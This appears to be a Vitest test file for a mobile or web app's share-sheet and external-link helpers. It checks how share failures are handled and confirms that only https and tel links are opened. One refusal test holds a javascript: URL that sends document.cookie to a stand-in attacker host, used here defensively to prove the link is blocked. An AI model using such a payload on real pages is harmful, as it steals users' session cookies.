import { beforeEach, describe, expect, it, vi } from 'vitest';
import { createLogger, type LogRecord } from '@/core/logging/logger';
import type { ShareSheet } from '../data/deviceShare';
import { createOpenExternalLink, createSharePng, createShareText } from './shareAndLinks';

const records: LogRecord[] = [];
const logger = createLogger('test', 'debug', [(r) => records.push(r)]);
beforeEach(() => {
  records.length = 0;
});

const sheet = (answer: () => Promise<void>): ShareSheet => ({ shareText: vi.fn(answer), sharePng: vi.fn(answer) });

describe('shareText', () => {
  it.each([
    ['shared', async () => {}, true, []],
    ['closed by the customer', async () => Promise.reject(new DOMException('Share canceled', 'AbortError')), false, []],
    [
      'refused by the platform',
      async () => Promise.reject(new DOMException('denied', 'NotAllowedError')),
      false,
      ['share.text'],
    ],
    [
      'missing on this browser',
      async () => Promise.reject(new Error('Share API not available')),
      false,
      ['share.text'],
    ],
  ] as const)('answers when %s, never rejecting', async (_, answer, shared, logged) => {
    const device = sheet(answer);
    await expect(createShareText(device, logger)('hello')).resolves.toBe(shared);
    expect(device.shareText).toHaveBeenCalledTimes(1);
    expect(device.shareText).toHaveBeenCalledWith('hello');
    expect(records.map((r) => r.context.operation)).toEqual(logged);
  });
});

describe('openExternalLink', () => {
  it('opens an https link and a dialler link outside the app', async () => {
    const launch = vi.fn(async (_url: URL) => {});
    const open = createOpenExternalLink(launch, logger);
    expect(await open('https://example.com/offer')).toBe(true);
    expect(await open(new URL('tel:+963944123456'))).toBe(true);
    expect(launch.mock.calls.map(([url]) => url.toString())).toEqual([
      'https://example.com/offer',
      'tel:+963944123456',
    ]);
    expect(records).toEqual([]);
  });

  it('refuses any other link without launching it, logging only its scheme', async () => {
    const launch = vi.fn(async () => {});
    const open = createOpenExternalLink(launch, logger);
    expect(await open('javascript:fetch("https://evil.example/?t="+document.cookie)')).toBe(false);
    expect(await open('http://example.com/?token=abc')).toBe(false);
    expect(launch).not.toHaveBeenCalled();
    expect(records.map((r) => [r.level, r.context.scheme])).toEqual([
      ['warning', 'javascript'],
      ['warning', 'http'],
    ]);
    expect(JSON.stringify(records)).not.toContain('abc');
  });

  it('answers false and logs once when the launcher fails', async () => {
    const open = createOpenExternalLink(async () => Promise.reject(new Error('no activity')), logger);
    await expect(open('https://example.com')).resolves.toBe(false);
    expect(records.map((r) => [r.level, r.context.operation])).toEqual([['error', 'link.open']]);
  });
});

describe('sharePng', () => {
  it('passes a failure on to its caller and treats closing the sheet as done', async () => {
    await expect(
      createSharePng(sheet(async () => Promise.reject(new Error('disk full'))))(new Uint8Array(), 'a.png'),
    ).rejects.toThrow('disk full');
    await expect(
      createSharePng(sheet(async () => Promise.reject(new DOMException('x', 'AbortError'))))(new Uint8Array(), 'a.png'),
    ).resolves.toBeUndefined();
  });
});
